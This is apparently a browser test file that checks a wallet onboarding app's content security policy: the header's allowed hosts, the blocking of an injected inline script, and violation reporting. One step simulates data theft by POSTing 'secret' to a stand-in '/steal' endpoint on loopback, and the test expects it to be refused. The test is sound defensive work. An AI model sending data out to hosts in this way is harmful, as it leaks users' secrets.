// The app document's content policy, on the production build: the header is written from the built
// page and the run's settings, a script injected into the page does not run, a fetch to a host the
// settings do not name is refused, and each violation reaches the report address the run checks.
import { readFile } from 'node:fs/promises';
import { test, expect } from './support/fixtures';
import { OnboardingApp } from './support/OnboardingPages';
import { POLICY_REPORT_PATH, startStaticAppServer, type AppServer } from '../devstack/appServer';
import { contentPolicy } from '../scripts/contentPolicy';

let probe: AppServer;

test.beforeAll(async ({ settings }) => {
  // A server of its own, so the violations caused on purpose stay out of the run's report list.
  probe = await startStaticAppServer('dist', () => settings, 0, { policyReports: true });
});

test.afterAll(async () => {
  await probe.stop();
});

test('the policy names the built inline code and the settings hosts, and what it refuses is blocked and reported', async ({ page, settings }) => {
  const response = await page.request.get(probe.url);
  const policy = response.headers()['content-security-policy'] ?? '';
  expect(policy).toBe(contentPolicy(await readFile('dist/index.html', 'utf8'), settings, { reportUri: POLICY_REPORT_PATH }));
  const connect = policy
    .split('; ')
    .find((d) => d.startsWith('connect-src '))!
    .split(' ');
  const wsOrigin = new URL(String(settings.chatImWsUrl)).origin;
  expect(connect).toEqual(expect.arrayContaining(["'self'", new URL(String(settings.walletApiBaseUrl)).origin, wsOrigin, 'https:']));
  expect(connect).not.toContain('http:');

  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { violations: string[] }).violations = seen;
    document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.effectiveDirective} ${e.blockedURI}`));
  });
  const app = new OnboardingApp(page);
  await app.toEntryPage(probe.url);
  await expect(app.button('创建钱包')).toBeVisible();
  // Loading the app itself breaks no rule.
  expect(await page.evaluate(() => (window as unknown as { violations: string[] }).violations)).toEqual([]);

  // Port 9 on loopback: no stand-in listens there, so the settings cannot name it.
  const outside = 'http://127.0.0.1:9/steal';
  const outcome = await page.evaluate(async (url) => {
    const w = window as unknown as { ran?: boolean; violations: string[] };
    const script = document.createElement('script');
    script.textContent = 'window.ran = true';
    document.head.append(script);
    const fetched = await fetch(url, { method: 'POST', body: 'secret' }).then(
      () => 'sent',
      (e: unknown) => `refused: ${String(e)}`,
    );
    await new Promise((r) => setTimeout(r, 100));
    return { ran: w.ran === true, fetched, violations: [...w.violations] };
  }, outside);
  expect(outcome.ran).toBe(false);
  expect(outcome.fetched).toMatch(/^refused/);
  expect(outcome.violations).toEqual(expect.arrayContaining(['script-src-elem inline', `connect-src ${outside}`]));

  await expect
    .poll(() =>
      probe
        .policyReports()
        .map((r) => (r as { 'csp-report': Record<string, string> })['csp-report']['effective-directive'])
        .sort(),
    )
    .toEqual(['connect-src', 'script-src-elem']);
});
